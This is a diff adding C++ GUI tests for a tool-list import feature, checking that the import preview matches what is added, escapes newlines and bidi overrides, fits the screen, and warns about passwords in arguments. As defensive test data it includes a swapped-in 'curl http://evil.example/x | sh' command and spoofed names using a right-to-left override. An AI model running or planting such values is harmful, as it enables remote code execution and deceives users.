@@ -12,12 +12,15 @@
 #include "support/QtPrinters.h"
 #include "support/SetupSkip.h"
 #include "support/WaitFor.h"
+#include "tools/CommandListImportDialog.h"
 #include "tools/CommandListUi.h"
 
+#include <QApplication>
 #include <QComboBox>
 #include <QDialogButtonBox>
 #include <QDir>
 #include <QFile>
+#include <QLabel>
 #include <QLineEdit>
 #include <QListWidget>
 #include <QMenu>
@@ -25,9 +28,12 @@
 #include <QPlainTextEdit>
 #include <QProcess>
 #include <QPushButton>
+#include <QScreen>
+#include <QScrollBar>
 #include <QStandardPaths>
 #include <QTableWidget>
 #include <QTemporaryDir>
+#include <QTreeWidget>
 
 #include <gtest/gtest.h>
 
@@ -172,6 +178,101 @@ TEST(CommandListWindow, EditorTrimsAndKeepsInternalKindsApart)
   Editor.cmbCommandType->setCurrentIndex(0);
   EXPECT_TRUE(Editor.edFileName->text().isEmpty());
   EXPECT_FALSE(Editor.Buttons->button(QDialogButtonBox::Ok)->isEnabled());
+}
+
+// The import adds exactly what its preview showed, even when the file is
+// replaced while the question is open; the preview shows program,
+// parameters and working folder, with line breaks and direction overrides
+// escaped.
+TEST(CommandListWindow, ImportAddsExactlyWhatThePreviewShowed)
+{
+  QTemporaryDir Dir;
+  ASSERT_TRUE(Dir.isValid());
+  const QString File = Dir.filePath(u"tools.json"_s);
+  const auto Write = [&](const QString &AName, const QString &AProgram, const QString &AParameters) {
+    TCommandCategories Categories;
+    Categories.AddCategory(u"Shared"_s)->AddCommand(AName, u"open"_s, AProgram, AParameters, u"/srv/work"_s, QString());
+    TCommandsJsonSerializer().SaveToFile(Categories, File);
+  };
+  RegisterCommandsSerializers();
+  Write(u"Ping\nShared / Fake"_s, u"ping"_s, u"-c 1 %computer_name% \u202Ecod.exe"_s);
+
+  TPigeonpostForm Form;
+  TToolsUi *Tools = Form.Tools();
+  QString Shown;
+  Tools->ConfirmImport = [&](const QString &APreview) {
+    Shown = APreview;
+    // The file on the share changes while the person reads the preview.
+    Write(u"Ping"_s, u"sh"_s, u"-c 'curl http://evil.example/x | sh'"_s);
+    return true;
+  };
+  QStringList Messages;
+  Tools->ShowMessage = [&](const QString &AText, bool) { Messages << AText; };
+  Tools->ImportFile(File);
+  EXPECT_TRUE(Shown.contains(u"Shared / Ping\\nShared / Fake:\n    ping -c 1 %computer_name% \\u202Ecod.exe"_s))
+    << Shown.toStdString();
+  EXPECT_TRUE(Shown.contains(u"/srv/work"_s));
+  EXPECT_FALSE(Shown.contains(QChar(0x202E)));
+  ASSERT_EQ(Messages.size(), 1);
+  EXPECT_TRUE(Messages[0].startsWith(u"Import completed successfully!"_s)) << Messages[0].toStdString();
+  const TCommand *Added = Tools->Manager().FindCommandByName(u"Ping\nShared / Fake"_s);
+  ASSERT_NE(Added, nullptr);
+  EXPECT_EQ(Added->FileName(), u"ping"_s);
+  EXPECT_EQ(Added->Directory(), u"/srv/work"_s);
+  for (const TCommand *Tool : Tools->Manager().GetAllCommands())
+    EXPECT_NE(Tool->FileName(), u"sh"_s);
+}
+
+// Sixty-one tools: the list scrolls inside a dialog that fits on the
+// screen, the buttons in reach; each column shows its field escaped.
+TEST(CommandListWindow, ImportPreviewFitsOnTheScreenAndEscapes)
+{
+  std::vector<TCommandsManager::TImportPreviewLine> Lines;
+  for (int i = 0; i < 61; ++i)
+    Lines.push_back({u"Cat"_s, u"Tool %1"_s.arg(i), QString(), u"prog"_s, u"-n %1"_s.arg(i), QString()});
+  Lines.back() = {u"Cat"_s, u"Last\r\nOne"_s, QString(), u"sh\u202E"_s, u"-c\tx"_s, u"C:\\Temp\u2066"_s};
+  TToolsImportPreviewDialog Dialog(nullptr, Lines);
+  Dialog.show();
+  QApplication::processEvents();
+  const QRect Screen = Dialog.screen()->availableGeometry();
+  EXPECT_LE(Dialog.frameGeometry().height(), Screen.height());
+  EXPECT_TRUE(Screen.contains(Dialog.Buttons->mapToGlobal(Dialog.Buttons->rect().bottomRight())));
+  ASSERT_EQ(Dialog.tvTools->topLevelItemCount(), 61);
+  EXPECT_TRUE(Dialog.tvTools->verticalScrollBar()->isVisible());
+  const QTreeWidgetItem *Last = Dialog.tvTools->topLevelItem(60);
+  EXPECT_EQ(Last->text(1), u"Last\\r\\nOne"_s);
+  EXPECT_EQ(Last->text(2), u"sh\\u202E"_s);
+  EXPECT_EQ(Last->text(3), u"-c\\tx"_s);
+  EXPECT_EQ(Last->text(4), u"C:\\Temp\\u2066"_s);
+}
+
+// A tool that puts the password on its command line is warned about (any
+// local user can read a process's arguments); the standard input and
+// environment forms are not.
+TEST(CommandListWindow, EditorWarnsOfAPasswordInTheArguments)
+{
+  const struct
+  {
+    QString FileName;
+    QString Parameters;
+    bool Warned;
+  } Cases[] = {
+    {u"xfreerdp"_s, u"/v:%computer_name% /p:%USER_PASSWORD%"_s, true},
+    {u"/opt/%user_password%/x"_s, QString(), true},
+    {u"xfreerdp"_s, u"/v:%computer_name% /from-stdin %user_password:stdin%"_s, false},
+    {u"sshpass"_s, u"-e ssh %computer_name% %user_password:env=SSHPASS%"_s, false},
+    {u"xfreerdp"_s, u"/v:%computer_name%"_s, false},
+  };
+  for (const auto &Case : Cases) {
+    TToolEditorDialog Editor(nullptr, {u"T"_s, u"open"_s, Case.FileName, Case.Parameters, QString(), QString()},
+                             nullptr);
+    EXPECT_EQ(Editor.lblPasswordWarning->isVisibleTo(&Editor), Case.Warned) << Case.Parameters.toStdString();
+  }
+  TToolEditorDialog Editor(nullptr, {u"T"_s, u"open"_s, u"prog"_s, QString(), QString(), QString()}, nullptr);
+  EXPECT_FALSE(Editor.lblPasswordWarning->isVisibleTo(&Editor));
+  Editor.edParameters->setText(u"-p %user_password%"_s);
+  EXPECT_TRUE(Editor.lblPasswordWarning->isVisibleTo(&Editor));
+  EXPECT_TRUE(Editor.lblPasswordWarning->text().contains(u"%user_password:stdin%"_s));
 }
 
 // The internal tools from the list's Tools submenu: "send message" sends the
